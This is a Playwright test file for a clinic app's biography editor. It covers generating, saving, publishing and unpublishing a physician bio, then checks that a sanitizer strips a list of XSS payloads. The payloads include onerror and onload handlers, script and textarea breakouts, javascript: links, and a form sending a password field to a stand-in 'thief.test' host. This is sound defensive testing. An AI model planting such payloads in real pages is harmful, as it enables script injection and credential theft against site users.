import type { Page } from '@playwright/test';
import { expect, test } from '../harness/journey';
import { openAccountArea, openAccountTab } from '../steps/account';
import { FAILED_REQUEST } from '../steps/faults';
import { chooseFromMenu, pressBrowserBack, waitForSlideEnd } from '../steps/navigation';
import { shownPage } from '../steps/sign-in';
import { newestToast } from '../steps/toasts';

const editorOf = (page: Page) => page.getByTestId('htmlEditor').frameLocator('iframe');

test('a provider generates, formats, saves, publishes and takes back a biography', async ({
  platform,
  openPhone,
  provokes,
}) => {
  const practice = await platform.makePractice({
    people: { ann: {}, doc: { role: 'physician', specialty: 'Dermatology' } },
  });
  const page = await openPhone(practice, { as: practice.people.doc });
  const stored = async () =>
    (await practice.storedUsers()).find(({ id }) => id === practice.people.doc.id)?.extras.biography;

  await openAccountArea(page);
  const area = await openAccountTab(page, 'Biography');
  await area.getByRole('button', { name: 'Continue' }).click();
  await expect(area.getByText('Where did you go to medical school?')).toBeVisible();
  const next = area.getByTestId('bioGeneratorNext');
  for (const step of ['Specialty', 'Awards', 'Hobbies']) {
    await next.click();
    await expect(area.getByText(`Add another ${step}`)).toBeVisible();
  }
  await area.getByTestId('question1').fill('<b>chess</b>');
  await next.click();

  const editor = editorOf(page);
  const text = editor.getByRole('textbox', { name: 'Biography' });
  await expect(text).toHaveText(/is a Dermatology specialist who +She enjoys <b>chess<\/b>$/);
  await text.press('Control+End');
  await editor.getByRole('button', { name: 'Bold' }).click();
  await text.pressSequentially(' and go');
  await chooseFromMenu(page, 'HelpPage');
  await expect(shownPage(page, 'HelpPage')).toBeVisible();
  await waitForSlideEnd(page);
  await pressBrowserBack(page);
  await expect(text).toContainText('and go');

  provokes(FAILED_REQUEST);
  await practice.failNext('POST /create_or_update_profile', { status: 500, body: { error: 'Please try later' } });
  await area.getByRole('button', { name: 'Save' }).click();
  await expect(newestToast(page)).toContainText('Please try later');
  await area.getByRole('button', { name: 'Save' }).click();
  await expect(page.getByText('Successfully updated information!')).toBeVisible();
  const written = expect.stringMatching(/&lt;b&gt;chess&lt;\/b&gt;<b> and go<\/b>/);
  expect(await stored()).toEqual({ body: written, published: false });

  await area.getByRole('button', { name: 'Publish' }).click();
  await expect(area.getByTestId('userBio').frameLocator('iframe').getByText('and go')).toBeVisible();
  expect(await stored()).toEqual({ body: written, published: true });
  await area.getByRole('button', { name: 'Unpublish and edit' }).click();
  await expect(text).toContainText('and go');
  expect(await stored()).toEqual({ body: written, published: false });
});

const HOSTILE = [
  '<img src="x" onerror="parent.postMessage(\'ran\', \'*\'); document.body.dataset.ran = 1">',
  '<script>document.body.dataset.ran = 2</script>',
  '</textarea><script>document.body.dataset.ran = 3</script>',
  '<svg onload="document.body.dataset.ran = 4"><a href="javascript:document.body.dataset.ran=5">press</a></svg>',
  '<form action="https://thief.test"><input name="password"></form><iframe srcdoc="<script>1</script>"></iframe>',
  '<style>#toolbar { display: none }</style><p id="source">Harmless</p>',
].join('');

test('nothing that is stored, pasted or typed as source can run in the editor', async ({
  platform,
  openPhone,
  provokes,
}) => {
  // The browser tells of each handler that it meets while the cleaner reads the text.
  provokes(/Executing inline event handler violates/);
  const practice = await platform.makePractice({
    people: { doc: { role: 'physician', extras: { biography: { body: HOSTILE, published: false } } } },
  });
  const page = await openPhone(practice, { as: practice.people.doc });
  await openAccountArea(page);
  await openAccountTab(page, 'Biography');
  const editor = editorOf(page);
  const text = editor.getByRole('textbox', { name: 'Biography' });
  const source = editor.getByRole('textbox', { name: 'Source code' });
  const button = editor.getByRole('button', { name: 'Source code' });

  const expectHarmless = async () => {
    await expect(text).toContainText('Harmless');
    await expect(editor.locator('body')).not.toHaveAttribute('data-ran');
    await expect(
      text.locator('script, style, form, input, iframe, [onerror], [onload], [href^=javascript]'),
    ).toHaveCount(0);
  };
  await expectHarmless();

  await button.click();
  await source.fill(HOSTILE);
  await button.click();
  await expectHarmless();

  await text.evaluate((element, html) => {
    const clipboardData = new DataTransfer();
    clipboardData.setData('text/html', html);
    element.dispatchEvent(new ClipboardEvent('paste', { clipboardData, bubbles: true, cancelable: true }));
  }, HOSTILE);
  await expect(text.getByText('Harmless')).toHaveCount(2);
  await expectHarmless();
});
